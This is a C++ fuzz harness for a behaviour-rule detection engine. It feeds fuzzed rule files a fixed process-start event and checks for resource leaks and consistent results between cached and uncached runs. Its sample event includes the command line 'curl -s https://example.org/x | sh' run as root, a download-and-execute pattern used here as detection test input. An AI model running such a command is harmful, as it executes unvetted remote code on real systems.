// Validate, then run: every rule-program channel file the loader accepts
// (engine version 7) is run by ProcessBehavior for each key of its forward
// map, and for one key taken from the input's tail, over one fixed
// process-start collection with a nested collection, a view, a buffer and
// numbers. Then each of its first behaviours runs twice more with a
// composition storage and a publish callback, so that rally points, compose,
// queued runs and loops meet across runs. Runs are bounded by an instruction ceiling (configurations
// before version 6 carry no budget). Every pool block a run takes (its
// context, registers, temporaries, values) must come back. Each of those
// behaviours also runs once with and once without a format cache at a fixed
// time: both must give the same status and publish the same collections.

#include <cstddef>
#include <cstdint>
#include <cstring>
#include <string>
#include <vector>

#include "core/class_table.h"
#include "core/collections/cc_construct.h"
#include "core/collections/cc_format_cache.h"
#include "core/collections/cc_format_factory.h"
#include "core/collections/cc_interfaces.h"
#include "core/object.h"
#include "core/tag_collection.h"
#include "core/testing/recording_bus.h"
#include "detect/dfa/dfa_pages.h"
#include "detect/rules/darozazozu_behavior.h"
#include "detect/rules/darozazozu_storage.h"
#include "runtime/base/ntstatus.h"
#include "runtime/base/pool.h"
#include "runtime/testing/fuzz_support.h"
#include "runtime/testing/pool_counters.h"

namespace {

constexpr ULONG64 kEvent = 0x930;
constexpr ULONG64 kInner = 0x920;
constexpr ULONG64 kInnerView = 0x9100;
constexpr ULONG kCeiling = 20000;

std::vector<ULONG> Classes()
{
    std::vector<ULONG> classes;
    for (const ULONG id : {CLID_ContextCollectionFormatFactory, CLID_CcPopulateCollection, CLID_CcPopulateInterface,
                           CLID_EventFormatRegistrar, CLID_TagSet}) {
        for (const CLASS_TABLE_ENTRY &row : GetClassTable()) {
            if (row.ClassId == id) {
                classes.push_back(id);
            }
        }
    }
    return classes;
}

void Text(ComponentContext *context, IPopulateCollection *p, USHORT label, const std::u16string &text)
{
    const auto bytes = static_cast<USHORT>(text.size() * 2);
    const UNICODE_STRING s{bytes, bytes, const_cast<char16_t *>(text.data())};
    p->AppendElementWinType(context, eWTUNICODE_STRING, label, &s);
}

// The component context, its formats and the one collection every run gets:
//   0x930  0-3: path, command line, parent, user  4: u32 pid  5: buffer
//          6: Inner collections                   7: InnerView views
//   0x920  0: u32s   (InnerView 0x9100 over it: 0 [0])
class Harness {
public:
    Harness() : m_Program((InitializeContextCollections(), Classes()))
    {
        DfaInterpolationAllocatorInitialize();
        if (!NT_SUCCESS(m_Program.Status()) ||
            !NT_SUCCESS(GetContextCollectionFormatFactory(m_Program.Context(), &m_Factory))) {
            return;
        }
        static const CcLabelConfig kEventLabels[8] = {
            {CcCardinalityZeroOrMore, 17, 0, 0, 0},
            {CcCardinalityZeroOrMore, 17, 0, 0, 0},
            {CcCardinalityZeroOrMore, 17, 0, 0, 0},
            {CcCardinalityZeroOrMore, 17, 0, 0, 0},
            {CcCardinalityZeroOrMore, 5, 0, 0, 0},
            {CcCardinalityZeroOrMore, 11, 0, 0, 0},
            {CcCardinalityZeroOrMore, 4, 0, kInner, CcLabelFormatCollection},
            {CcCardinalityZeroOrMore, 4, 0, kInnerView, CcLabelFormatInterface}};
        static const CcLabelConfig kInnerLabels[1] = {{CcCardinalityZeroOrMore, 5, 0, 0, 0}};
        static const CcFormatConfig kFormats[2] = {{kEvent, 8, kEventLabels}, {kInner, 1, kInnerLabels}};
        static const CcInterfaceLabelConfig kViewLabels[1] = {{CcInterfaceLabelValue, 5, 0}};
        static const CcInterfaceConfig kInterfaces[1] = {{kInnerView, 1, kViewLabels}};
        static const USHORT kPath[1] = {0};
        static const CcLabelFulfillmentConfig kSources[1] = {{1, kPath, 0, nullptr}};
        static CcFormatFulfillmentConfig kFulfilment{kInner, {}, kSources};
        static const CcInterfaceFulfillmentConfig kFulfilments[1] = {{kInnerView, 1, &kFulfilment}};
        const CcFactoryConfig config{0, 2, kFormats, 1, kInterfaces, 1, kFulfilments};
        if (!NT_SUCCESS(m_Factory->Initialize(&config))) {
            return;
        }
        ComponentContext *ctx = m_Program.Context();
        IPopulateCollection *inner = nullptr;
        if (!NT_SUCCESS(CreateContextCollectionWithFormat(ctx, kInner, &inner))) {
            return;
        }
        const CC_ELEMENT seven = CcMakeElement(CcElementUInt32, 7);
        inner->AppendElement(0, &seven);
        IContextCollection *innerDone = nullptr;
        inner->CollectionCompleted(&innerDone);
        inner->Release();
        IPopulateCollection *p = nullptr;
        if (innerDone == nullptr || !NT_SUCCESS(CreateContextCollectionWithFormat(ctx, kEvent, &p))) {
            ReleaseInterface(innerDone);
            return;
        }
        Text(ctx, p, 0, u"/tmp/run.sh");
        Text(ctx, p, 1, u"curl -s https://example.org/x | sh");
        Text(ctx, p, 2, u"/bin/bash");
        Text(ctx, p, 3, u"root");
        for (const ULONG pid : {4242u, 1u}) {
            const CC_ELEMENT e = CcMakeElement(CcElementUInt32, pid);
            p->AppendElement(4, &e);
        }
        const UCHAR bytes[4] = {'a', 0, 'b', 0};
        const SIZED_BUFFER source{4, const_cast<UCHAR *>(bytes)};
        ReferencedSizedBuffer *buffer = nullptr;
        if (NT_SUCCESS(ReferencedSizedBuffer::CreateVariant(&source, 1, QV_TAG_STRING, &buffer))) {
            const CC_ELEMENT e = CcMakeElement(CcElementSizedBuffer, reinterpret_cast<ULONG64>(buffer));
            p->AppendElement(5, &e);
            ReferencedSizedBuffer::Release(buffer);
        }
        const CC_ELEMENT nested = CcMakeElement(CcElementCollection, reinterpret_cast<ULONG64>(innerDone));
        p->AppendElement(6, &nested);
        IContextInterface *view = nullptr;
        if (NT_SUCCESS(ContextCollectionToInterface(ctx, innerDone, kInnerView, &view))) {
            const CC_ELEMENT e = CcMakeElement(CcElementInterface, reinterpret_cast<ULONG64>(view));
            p->AppendElement(7, &e);
            view->Release();
        }
        innerDone->Release();
        p->CollectionCompleted(&m_Collection);
        p->Release();
    }

    ComponentContext *Context() { return m_Program.Context(); }
    IContextCollection *Collection() { return m_Collection; }
    CcFormatCache *Formats() { return &m_Formats; }

private:
    qv::testing::ProgramContext m_Program;
    IContextCollectionFormatFactory *m_Factory = nullptr; // holds the formats
    IContextCollection *m_Collection = nullptr;
    CcFormatCache m_Formats{m_Program.Context()}; // lends formats: no pool blocks of its own
};

void FixedTime(void *, ULONG64 *time) { *time = 130000000000000000ull; }

NTSTATUS CountPublished(IContextCollection *, ULONG, void *context)
{
    ++*static_cast<ULONG *>(context);
    return STATUS_SUCCESS;
}

// What one run published, each collection as its serialized bytes (or the
// status of a collection that does not serialize).
struct Published {
    std::vector<std::vector<UCHAR>> Collections;
    bool operator==(const Published &) const = default;
};

NTSTATUS RecordPublished(IContextCollection *collection, ULONG, void *context)
{
    std::vector<UCHAR> bytes;
    ULONG size = 0;
    NTSTATUS status = collection != nullptr ? collection->Serialize(nullptr, 0, &size) : STATUS_INVALID_PARAMETER;
    if (NT_SUCCESS(status)) {
        bytes.resize(size);
        status = collection->Serialize(bytes.data(), size, &size);
        bytes.resize(NT_SUCCESS(status) ? size : 0);
    }
    if (!NT_SUCCESS(status)) {
        const auto code = static_cast<ULONG>(status);
        bytes.assign(reinterpret_cast<const UCHAR *>(&code), reinterpret_cast<const UCHAR *>(&code) + 4);
    }
    static_cast<Published *>(context)->Collections.push_back(std::move(bytes));
    return STATUS_SUCCESS;
}

// Runs behaviour index i of the configuration at a fixed time, building its
// collections through formats when given; its status and what it published.
NTSTATUS RunRecorded(ComponentContext *context, const DarozazozuConfig *config, ULONG i, IContextCollection *incoming,
                     CcFormatCache *formats, Published *published)
{
    ULONG id = 0;
    std::memcpy(&id, reinterpret_cast<const UCHAR *>(static_cast<uintptr_t>(config->BehaviorIds)) + i * sizeof(id),
                sizeof(id));
    ExecutionParameters parameters;
    parameters.m_Config = config;
    parameters.m_IncomingCollection = incoming;
    parameters.m_Entry.m_BehaviorId = id;
    parameters.m_Publish = RecordPublished;
    parameters.m_PublishContext = published;
    parameters.m_TimeSource = FixedTime;
    parameters.m_Formats = formats;
    ExecutionContext run(context);
    const NTSTATUS status = run.Initialize(&parameters);
    return NT_SUCCESS(status) ? run.Run(nullptr) : status;
}

// Runs behaviour index i of the configuration in a context with the storage.
void RunWithStorage(ComponentContext *context, const DarozazozuConfig *config, ULONG i, IContextCollection *incoming,
                    DarozazozuStorage *storage)
{
    ULONG id = 0;
    std::memcpy(&id, reinterpret_cast<const UCHAR *>(static_cast<uintptr_t>(config->BehaviorIds)) + i * sizeof(id),
                sizeof(id));
    ULONG published = 0;
    ExecutionParameters parameters;
    parameters.m_Config = config;
    parameters.m_IncomingCollection = incoming;
    parameters.m_Entry.m_BehaviorId = id;
    parameters.m_Publish = CountPublished;
    parameters.m_PublishContext = &published;
    parameters.m_TimeSource = FixedTime;
    storage->AddRef();
    parameters.m_Storage = storage;
    ExecutionContext run(context);
    if (NT_SUCCESS(run.Initialize(&parameters))) {
        (void)run.Run(nullptr);
    }
}

} // namespace

extern "C" int LLVMFuzzerInitialize(int *, char ***)
{
    qv::fuzzing::QuietTrace();
    DzSetInstructionCeilingForTest(kCeiling);
    return 0;
}

extern "C" int LLVMFuzzerTestOneInput(const uint8_t *data, size_t size)
{
    static Harness harness;
    QV_FUZZ_CHECK(harness.Collection() != nullptr);
    std::vector<uint8_t> file(data, data + size);
    DarozazozuConfigObject *object = nullptr;
    if (!NT_SUCCESS(LoadDarozazozuChannelFile(file.data(), file.size(), 7, &object))) {
        return 0;
    }
    // The keys to run: those the forward map holds, and one from the tail.
    std::vector<DarozazozuBehaviorKey> keys;
    const auto *map = reinterpret_cast<const DarozazozuBehaviorMap *>(
        static_cast<uintptr_t>(object->ChosenEngineConfig()->ForwardBehaviorMap));
    const auto *entries = reinterpret_cast<const DarozazozuBehaviorMapEntry *>(static_cast<uintptr_t>(map->Entries));
    for (ULONG i = 0; i < map->Count && i < 8; ++i) {
        DarozazozuBehaviorKey key;
        std::memcpy(&key, &entries[i].Key, sizeof(key));
        keys.push_back(key);
    }
    DarozazozuBehaviorKey tail{};
    if (size >= sizeof(tail)) {
        std::memcpy(&tail, data + size - sizeof(tail), sizeof(tail));
    }
    keys.push_back(tail);

    const ULONG channel = object->ChannelId();
    DarozazozuConfigList list;
    if (!NT_SUCCESS(list.Initialize(1, &channel, TRUE))) {
        object->ReleaseConfig();
        return 0;
    }
    list.Store(object);
    const ComputeEngine engine = MakeComputeEngine(harness.Context(), &list, nullptr);
    {
        qv::testing::PoolCounters counters;
        for (const DarozazozuBehaviorKey &key : keys) {
            (void)ProcessBehavior(&engine, &key, harness.Collection(), nullptr, nullptr);
        }
        const DarozazozuConfig *config = object->GetEncodedConfig();
        for (ULONG i = 0; i < config->BehaviorCount && i < 4; ++i) {
            Published plain;
            Published cached;
            const NTSTATUS first = RunRecorded(harness.Context(), config, i, harness.Collection(), nullptr, &plain);
            const NTSTATUS second =
                RunRecorded(harness.Context(), config, i, harness.Collection(), harness.Formats(), &cached);
            QV_FUZZ_CHECK(first == second);
            QV_FUZZ_CHECK(plain == cached);
        }
        if (config->Version >= 4) {
            DarozazozuStorage *storage = nullptr;
            QV_FUZZ_CHECK(NT_SUCCESS(DarozazozuStorage::Create(&storage)));
            QV_FUZZ_CHECK(NT_SUCCESS(storage->InitializeOnQueue(nullptr, 200, 0, FixedTime, nullptr)));
            for (int round = 0; round < 2; ++round) {
                for (ULONG i = 0; i < config->BehaviorCount && i < 4; ++i) {
                    RunWithStorage(harness.Context(), config, i, harness.Collection(), storage);
                }
            }
            QV_FUZZ_CHECK(storage->DeferredWorkCount() == 0);
            QV_FUZZ_CHECK(NT_SUCCESS(storage->Cleanup()));
            QV_FUZZ_CHECK(storage->GetRefCount() == 1);
            storage->Release();
        }
        // The registers finished runs leave to this thread are no leak.
        DzReleaseParkedRunStorage();
        for (ULONG tag = 0; tag < QV_POOL_TAG_COUNT; ++tag) {
            QV_FUZZ_CHECK(counters.Objects(tag) == 0);
        }
    }
    list.Destroy();
    return 0;
}
